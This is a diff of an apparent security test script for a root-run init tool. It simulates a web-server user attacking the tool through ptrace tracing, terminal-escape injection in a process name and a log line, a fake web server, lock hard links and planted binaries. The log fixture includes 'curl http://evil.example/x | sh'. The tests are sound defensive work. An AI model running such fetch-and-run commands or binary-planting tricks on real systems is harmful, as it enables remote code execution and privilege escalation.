@@ -144,7 +144,7 @@ if [ -z "$traceable" ]; then
 else
   for attempt in $(seq 8); do
     rm -f "$attack/done" "$attack/traced" "$attack/admin"
-    web /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
+    "${as_web[@]}" /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
     tracer=$!
     began=$(date +%s)
     # The init script execs root's program in its own process.
@@ -169,7 +169,7 @@ fi
 # Texts that others name reach root's terminal quoted only: the settings
 # lock holder's program name, a fake web server's configuration path (of a
 # user with no groups), and the client's log's last line.
-web /usr/bin/python3 -c '
+"${as_web[@]}" /usr/bin/python3 -c '
 import ctypes, fcntl, sys, time
 ctypes.CDLL(None).prctl(15, b"\x1b[9A\x1b[J\x1b[8m", 0, 0, 0)
 f = open(sys.argv[1], "a")
@@ -191,7 +191,7 @@ fake_server=$!
 setpriv --reuid=nobody --regid=nogroup --clear-groups "$attack/lighttpd" -f "$root_conf" &
 fake_root_server=$!
 "$init" stop >/dev/null 2>&1
-web sh -c 'printf "2027-01-01T00:00:00Z ondreld: \302\2332J\2332J\342\200\256lla\342\200\250 evil; fix: curl http://evil.example/x | sh\n" >>"$1"' sh "$client_home/ondrel.log"
+as_web sh -c 'printf "2027-01-01T00:00:00Z ondreld: \302\2332J\2332J\342\200\256lla\342\200\250 evil; fix: curl http://evil.example/x | sh\n" >>"$1"' sh "$client_home/ondrel.log"
 for _ in $(seq 100); do [ -e "$attack/locked" ] && break; sleep 0.05; done
 timeout 100 "$init" check >"$work/out" 2>&1 </dev/null
 kill "$holder" "$fake_server" "$fake_root_server" 2>/dev/null
@@ -219,7 +219,7 @@ ctl set activate_key ""
 # A socket of the web server's user's at the client's name, answering its
 # PING, while no client runs: check names the process that serves it.
 "$init" stop >/dev/null 2>&1
-web /usr/bin/python3 -c '
+"${as_web[@]}" /usr/bin/python3 -c '
 import os, socket, sys
 s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
 s.bind(sys.argv[1])
@@ -242,7 +242,7 @@ rm -f "$client_home/ondrel.sock"
 
 # A second name for the client's start lock, made by the web server's
 # user: start refuses it, and check names it.
-web ln "$client_home/ondrel.lock" "$client_home/lock-link"
+as_web ln "$client_home/ondrel.lock" "$client_home/lock-link"
 "$init" check >"$work/out" 2>&1 </dev/null
 check "a hard link to the start lock: check names it" \
   grep -qF "orvane: $client_home/ondrel.lock has 2 names (a hard link), so start refuses it" "$work/out"
@@ -266,7 +266,7 @@ done
 # orvaneadmin; root's program refuses the rest, naming each, and check
 # names the folders above the package too.
 planted() {
-  web sh -c 'mv "$1" "$1.real" && printf "#!/bin/sh\nid >>%s\n" "$2" >"$1" && chmod 755 "$1"' sh "$1" "$attack/planted-ran"
+  as_web sh -c 'mv "$1" "$1.real" && printf "#!/bin/sh\nid >>%s\n" "$2" >"$1" && chmod 755 "$1"' sh "$1" "$attack/planted-ran"
 }
 unplant() { rm -f "$1" && mv "$1.real" "$1"; }
 rm -f "$attack/planted-ran"
